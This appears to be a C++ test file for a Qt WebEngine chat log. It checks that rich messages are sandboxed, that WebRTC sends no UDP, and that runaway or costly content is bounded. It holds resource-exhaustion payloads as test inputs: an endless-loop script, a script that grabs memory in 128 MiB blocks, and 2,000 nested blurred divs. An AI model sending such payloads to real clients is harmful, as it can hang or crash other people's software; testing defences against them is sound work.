// The engine itself sends no peer connection's traffic over UDP, and gathers no local
// address, even for a page of the log's profile without the guard: a TURN server over UDP
// hears nothing. (Over TCP the engine would still reach a relay; the guard takes that road.)
TEST_F(ChatLogWebTest, TheEngineSendsNoPeerConnectionUdpEvenWithoutTheGuard) {
    QUdpSocket udp;
    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
    int datagrams = 0;
    QObject::connect(&udp, &QUdpSocket::readyRead, [&] {
        while (udp.hasPendingDatagrams()) {
            udp.receiveDatagram();
            ++datagrams;
        }
    });
    const QByteArray u = "127.0.0.1:" + QByteArray::number(udp.localPort());
    QWebEnginePage bare(chatlog::chatLogProfile());
    bool loaded = false;
    QObject::connect(&bare, &QWebEnginePage::loadFinished, [&](bool) { loaded = true; });
    bare.setHtml(
        QString::fromLatin1("<script>var pc=new RTCPeerConnection({iceServers:[{urls:'turn:" + u +
                            "',username:'a',credential:'b'}]});window.candidates=[];"
                            "pc.onicecandidate=function(e){window.candidates.push(e.candidate?"
                            "e.candidate.candidate:'end');};pc.createDataChannel('x');"
                            "pc.createOffer().then(function(d){return pc.setLocalDescription(d);});"
                            "</script>"),
        QUrl(QStringLiteral("http://page.example/")));
    ASSERT_TRUE(waitUntil([&] { return loaded; }));
    // Gathering ends (with no candidate) once every way it had was tried.
    QString candidates;
    ASSERT_TRUE(waitUntil([&] {
        bool done = false;
        bare.runJavaScript(QStringLiteral("window.candidates.join('|')"),
                           [&](const QVariant& value) {
                               candidates = value.toString();
                               done = true;
                           });
        waitUntil([&] { return done; });
        return candidates.endsWith(QStringLiteral("end"));
    }));
    EXPECT_EQ(candidates, QStringLiteral("end"));
    QTest::qWait(500);
    EXPECT_EQ(datagrams, 0);
}

// The resident memory of a process, in MiB; 0 when it cannot be read.
double residentMiB(qint64 pid) {
    std::ifstream status("/proc/" + std::to_string(pid) + "/status");
    std::string word;
    while (status >> word) {
        if (word == "VmRSS:") {
            double kib = 0;
            status >> kib;
            return kib / 1024;
        }
    }
    return 0;
}

// Watches the test's own process and a renderer from a thread of its own, keeping the
// largest resident size of each; a renderer that passes the cap is killed and the test's own
// process aborts past it, so that a failing run cannot take the machine.
class MemoryWatch {
public:
    static constexpr double kCapMiB = 2048;

    explicit MemoryWatch(qint64 renderer)
        : renderer_(renderer), ownStart_(residentMiB(getpid())),
          rendererStart_(residentMiB(renderer)), thread_([this] { watch(); }) {}
    ~MemoryWatch() {
        stop_ = true;
        thread_.join();
    }
    double ownGrowth() const { return ownPeak_.load() - ownStart_; }
    double rendererGrowth() const { return rendererPeak_.load() - rendererStart_; }

private:
    void watch() {
        while (!stop_) {
            const double own = residentMiB(getpid());
            const double renderer = residentMiB(renderer_);
            ownPeak_ = std::max(ownPeak_.load(), own);
            rendererPeak_ = std::max(rendererPeak_.load(), renderer);
            if (renderer - rendererStart_ > kCapMiB) {
                ::kill(static_cast<pid_t>(renderer_), SIGKILL);
            }
            if (own - ownStart_ > kCapMiB) {
                std::abort();
            }
            std::this_thread::sleep_for(std::chrono::milliseconds(20));
        }
    }

    qint64 renderer_;
    double ownStart_;
    double rendererStart_;
    std::atomic<double> ownPeak_{0};
    std::atomic<double> rendererPeak_{0};
    std::atomic<bool> stop_{false};
    std::thread thread_;
};

// Markup that would take the engine gigabytes (2,000 nested boxes with a blur each: as the
// message's markup, added by its script, and with the blur made important in the boxes' own
// style) is bounded before it is shown: no deeper than the bound, with no blur left. The
// test's process and the renderer grow by a few hundred MiB at most while the log shows it.
TEST_F(RichMessageWebTest, DeepCostlyMarkupIsBoundedBeforeItIsShown) {
    // Building 2,000 boxes by script can keep a busy machine's renderer from answering for
    // seconds; that is the watchdog's case, not this one's, so only its memory bound stays.
    const web::RendererWatchdog::Limits before = web::RendererWatchdog::defaultLimits();
    web::RendererWatchdog::Limits patient = before;
    patient.answerMs = patient.silentMs = 600000;
    web::RendererWatchdog::setDefaultLimits(patient);
    const std::unique_ptr<void, std::function<void(void*)>> restore(
        reinterpret_cast<void*>(1),
        [before](void*) { web::RendererWatchdog::setDefaultLimits(before); });
    // Reports the deepest element's depth and filter, and the number of elements, once the
    // page has had two frames to show what is there.
    const QByteArray measure =
        "<script>requestAnimationFrame(function(){requestAnimationFrame(function(){"
        "var all=document.getElementsByTagName('*'),max=0,deep=document.body;"
        "for(var i=0;i<all.length;++i){var d=0;for(var n=all[i];n&&n.nodeType===1;"
        "n=n.parentNode)++d;if(d>max){max=d;deep=all[i];}}"
        "parent.postMessage({report:{depth:max,elements:all.length,"
        "filter:getComputedStyle(deep).filter,"
        "text:document.body.textContent.indexOf('deepest')>=0}},'*');});});</script>";
    QByteArray boxes;
    for (int i = 0; i < 2000; ++i) {
        boxes += "<div style=\"filter:blur(2px);padding:1px;border:1px solid red\">";
    }
    boxes += "deepest";
    for (int i = 0; i < 2000; ++i) {
        boxes += "</div>";
    }
    const QByteArray byScript =
        "<script>var at=document.body;for(var i=0;i<2000;++i){var d=document.createElement('div');"
        "d.setAttribute('style','filter:blur(2px)!important;padding:1px;"
        "border:1px solid red');at.appendChild(d);at=d;}at.textContent='deepest';</script>";
    const QByteArray important = QByteArray(boxes).replace("blur(2px)", "blur(2px)!important");

    QWebEnginePage* const logPage = widget.page();
    for (const QByteArray& fragment : {boxes, byScript, important}) {
        SCOPED_TRACE(fragment.left(80).toStdString());
        js(QStringLiteral("window.reports=[];"));
        const qint64 renderer = logPage->renderProcessPid();
        ASSERT_GT(renderer, 0);
        MemoryWatch watch(renderer);
        const QVariantMap report = reportOf(measure + fragment);
        waitForFrames();
        QTest::qWait(1000);
        EXPECT_LE(report.value(QStringLiteral("depth")).toInt(), 32);
        EXPECT_EQ(report.value(QStringLiteral("filter")).toString(), QStringLiteral("none"));
        EXPECT_TRUE(report.value(QStringLiteral("text")).toBool());
        EXPECT_LT(watch.rendererGrowth(), 400);
        EXPECT_LT(watch.ownGrowth(), 200);
        EXPECT_EQ(logPage->renderProcessPid(), renderer);
    }
}

// A rich message whose script runs away: the log's renderer is ended, the log comes back
// with the message as a sentence and the rest of the chat, and takes new rows and new rich
// messages again; the message never runs again in the page that came back. (The chat opened
// again and the program started again are tested on the page in memory.)
class RunawayWebTest : public RichMessageWebTest {
protected:
    static constexpr const char* kPicture = "ffd8ffe000064a46ffd9ffd9";

    QByteArray rich(const QByteArray& fragment) { return QByteArray::fromHex(kPicture) + fragment; }
    // The texts of the page's message areas, joined.
    QString texts(chatlog::ChatLogWidget& log) {
        QVariant result;
        bool done = false;
        log.page()->runJavaScript(
            QStringLiteral("Array.prototype.map.call(document.querySelectorAll('.messageText'),"
                           "function(e){return e.textContent;}).join('|')"),
            QWebEngineScript::ApplicationWorld, [&](const QVariant& value) {
                result = value;
                done = true;
            });
        EXPECT_TRUE(waitUntil([&] { return done; }));
        return result.toString();
    }
    // Sees the message's scripts run (its report), then that the renderer was ended and a new
    // one shows the log with the sentence in the message's place.
    void expectEndedAndHeldBack(const QByteArray& fragment) {
        Q::Contact* ann = makeContact(7, "Ann");
        widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "before"));
        ASSERT_TRUE(pageShowsTheLog());
        const qint64 renderer = widget.page()->renderProcessPid();
        ASSERT_GT(renderer, 0);
        runaway = makeMessage(ann, ann, "image/jpeghtml", rich(fragment));
        widget.chatLog().addMessage(runaway);
        ASSERT_TRUE(pageHas(QStringLiteral("window.reports.indexOf('ran')>=0")));
        ASSERT_TRUE(waitUntil([&] {
            const qint64 now = widget.page()->renderProcessPid();
            return now > 0 && now != renderer;
        }));
        ASSERT_TRUE(pageShowsTheLog());
        EXPECT_EQ(texts(widget), QStringLiteral("before|") + sentence);
        EXPECT_EQ(js(QStringLiteral("document.querySelectorAll('iframe').length")).toInt(), 0);

        // The log goes on: a plain row and a rich message whose scripts run, and only theirs.
        js(QStringLiteral("window.reports=[];window.addEventListener('message',function(e){"
                          "if(e.data&&e.data.report)window.reports.push(e.data.report);});"));
        widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "after"));
        widget.chatLog().addMessage(makeMessage(
            ann, ann, "image/jpeghtml",
            rich("<p>fine</p><script>parent.postMessage({report:'fine'},'*')</script>")));
        ASSERT_TRUE(pageHas(QStringLiteral("window.reports.indexOf('fine')>=0")));
        EXPECT_EQ(texts(widget), QStringLiteral("before|") + sentence + QStringLiteral("|after"));
        EXPECT_EQ(js(QStringLiteral("window.reports.join()")).toString(), QStringLiteral("fine"));
    }
    // The sentence and the bubble's "Show".
    const QString sentence = QString::fromLatin1(peercontent::kWithheldSentence) + " Show";
    Q::Message* runaway = nullptr;
};

TEST_F(RunawayWebTest, AScriptThatLoopsForeverIsEndedAndNeverRunsAgain) {
    // The loop starts once the report has gone and the test has seen it; the watchdog's own
    // limits hold.
    expectEndedAndHeldBack("<div class=card>loop<script>parent.postMessage({report:'ran'},'*');"
                           "setTimeout(function(){for(;;){}},500);</script></div>");
}

// Memory figures come from /proc: the renderer's own memory, and the test process's, which
// holds the engine's display compositor. The renderer's bound is lowered for the test, and
// the test ends a renderer past 1.25 GiB itself (as a failing run would leave one), so that
// a failure cannot take the machine; the script stops at 1.5 GiB in any case. It grows in
// large steps: the engine may run a frame's timers only once a second.
TEST_F(RunawayWebTest, AScriptThatTakesMemoryWithoutEndIsEndedAndTheProgramKeepsItsOwn) {
    const web::RendererWatchdog::Limits limits = web::RendererWatchdog::defaultLimits();
    web::RendererWatchdog::Limits low = limits;
    low.memoryBytes = std::int64_t{384} << 20;
    web::RendererWatchdog::setDefaultLimits(low);
    // The watchdogs read their limits at every check: the low ones hold for the whole test.
    const std::unique_ptr<void, std::function<void(void*)>> restore(
        reinterpret_cast<void*>(1),
        [limits](void*) { web::RendererWatchdog::setDefaultLimits(limits); });
    auto owned = std::make_unique<chatlog::ChatLogWidget>(*environment, nullptr);
    chatlog::ChatLogWidget& log = *owned;
    log.resize(480, 400);
    log.show();
    FakeChatLogController logController;
    logController.view = &log.chatLog();
    log.chatLog().setController(&logController);
    log.chatLog().awakeFromNib();
    ASSERT_TRUE(waitUntil([&] { return logController.loadedCalls > 0; }));

    std::int64_t peak = 0;
    int safetyKills = 0;
    QTimer safety;
    QObject::connect(&safety, &QTimer::timeout, [&] {
        const qint64 pid = log.page()->renderProcessPid();
        const std::int64_t used = web::RendererWatchdog::residentBytes(pid);
        peak = std::max(peak, used);
        if (used > (std::int64_t{1280} << 20)) {
            ++safetyKills;
            ::kill(static_cast<pid_t>(pid), SIGKILL);
        }
    });
    safety.start(20);
    const std::int64_t ownBefore = web::RendererWatchdog::residentBytes(::getpid());
    ASSERT_GT(ownBefore, 0);

    Q::Contact* ann = makeContact(7, "Ann");
    log.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "before"));
    ASSERT_TRUE(waitUntil([&] { return texts(log) == QStringLiteral("before"); }));
    const qint64 renderer = log.page()->renderProcessPid();
    runaway = makeMessage(
        ann, ann, "image/jpeghtml",
        rich("<div class=card>memory<script>var kept=[];function grow(){"
             "if(kept.length>=12)return;var b=new Uint8Array(128<<20);b.fill(7);kept.push(b);"
             "setTimeout(grow,0);}grow();</script></div>"));
    log.chatLog().addMessage(runaway);
    ASSERT_TRUE(waitUntil([&] {
        const qint64 now = log.page()->renderProcessPid();
        return now > 0 && now != renderer;
    })) << "the renderer's peak: "
        << peak;
    ASSERT_TRUE(waitUntil([&] { return texts(log) == QStringLiteral("before|") + sentence; }));
    safety.stop();
    // The watchdog ended it, past its bound but far from the test's own limit.
    EXPECT_EQ(safetyKills, 0);
    EXPECT_LT(web::RendererWatchdog::residentBytes(log.page()->renderProcessPid()),
              low.memoryBytes);
    // The program's own memory did not follow the renderer's.
    const std::int64_t ownAfter = web::RendererWatchdog::residentBytes(::getpid());
    EXPECT_LT(ownAfter - ownBefore, std::int64_t{96} << 20) << ownBefore << " " << ownAfter;

    // Closing the chat gives back what it took.
    owned.reset();
    const std::int64_t ownClosed = web::RendererWatchdog::residentBytes(::getpid());
    EXPECT_LT(ownClosed - ownBefore, std::int64_t{96} << 20) << ownBefore << " " << ownClosed;
    RecordProperty("rendererPeakMiB", static_cast<int>(peak >> 20));
    RecordProperty("ownBeforeMiB", static_cast<int>(ownBefore >> 20));
    RecordProperty("ownAfterMiB", static_cast<int>(ownAfter >> 20));
    RecordProperty("ownClosedMiB", static_cast<int>(ownClosed >> 20));
}

// A long log of rich messages makes frames only near the view, never more than the page's
// bound (48) at once; the newest show at the bottom, and an old one scrolled to is made and
// runs, its content reaching the page.
TEST_F(RichMessageWebTest, FramesAreMadeOnlyNearTheViewAndOldOnesWhenScrolledTo) {
    constexpr int kMessages = 300;
    constexpr int kMaxLiveFrames = 48;
    Q::Contact* ann = makeContact(7, "Ann");
    const QByteArray picture = QByteArray::fromHex("ffd8ffe000064a46ffd9ffd9");
    for (int i = 0; i < kMessages; ++i) {
        const QByteArray n = QByteArray::number(i);
        widget.chatLog().addMessage(makeMessage(
            ann, ann, "image/jpeghtml",
            picture + "<div class=card>Card " + n +
                "<script>parent.postMessage({report:{card:" + n + "}},'*');</script></div>"));
    }
    ASSERT_TRUE(pageShowsTheLog());
    const QString live = QStringLiteral("document.querySelectorAll('.richmessage iframe').length");
    const QString reported =
        QStringLiteral("window.reports.some(function(r){return r.card===%1;})");
    // The newest message is shown at the bottom, rendered and sized.
    ASSERT_TRUE(pageHas(reported.arg(kMessages - 1)));
    ASSERT_TRUE(pageHas(
        QStringLiteral("(function(){var f=document.querySelectorAll('.richmessage iframe');"
                       "var last=f[f.length-1];var r=last.getBoundingClientRect();"
                       "return last.style.height!==''&&r.top<innerHeight&&r.bottom>0;})()")));
    waitForFrames();
    EXPECT_GT(js(live).toInt(), 0);
    EXPECT_LE(js(live).toInt(), kMaxLiveFrames);
    EXPECT_FALSE(js(reported.arg(0)).toBool());

    // The oldest, scrolled to, is made and runs; frames stay within the bound, each sandboxed.
    js(QStringLiteral("document.querySelector('.richmessage').scrollIntoView();"));
    ASSERT_TRUE(pageHas(reported.arg(0)));
    waitForFrames();
    EXPECT_LE(js(live).toInt(), kMaxLiveFrames);
    EXPECT_TRUE(js(QStringLiteral("Array.prototype.every.call(document.querySelectorAll("
                                  "'.richmessage iframe'),function(f){"
                                  "return f.getAttribute('sandbox')==='allow-scripts';})"))
                    .toBool());
}

} // namespace
} // namespace qvtest
